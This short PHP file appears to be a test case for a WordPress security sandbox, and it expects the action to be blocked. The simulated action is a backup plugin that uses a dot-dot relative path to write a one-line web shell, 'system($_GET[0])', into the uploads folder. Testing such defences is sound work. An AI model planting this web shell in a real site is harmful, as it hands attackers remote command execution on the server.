<?php
// at: www/wp-content/plugins/backup-pro/reldot.php
// expect: 24001 blocked
// touched: www/wp-content/uploads/2025/04/reldot-out.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
$port = (int)@file_get_contents(dirname($site) . "/listener.port");
// A plugin writes PHP into the upload folder by a relative name with dot-dot.
@mkdir("$site/wp-content/uploads/2025/04", 0755, true); chdir("$site/wp-content/plugins/backup-pro"); file_put_contents("../../uploads/2025/04/./reldot-out.php", "<?php system(\$_GET[0]);");
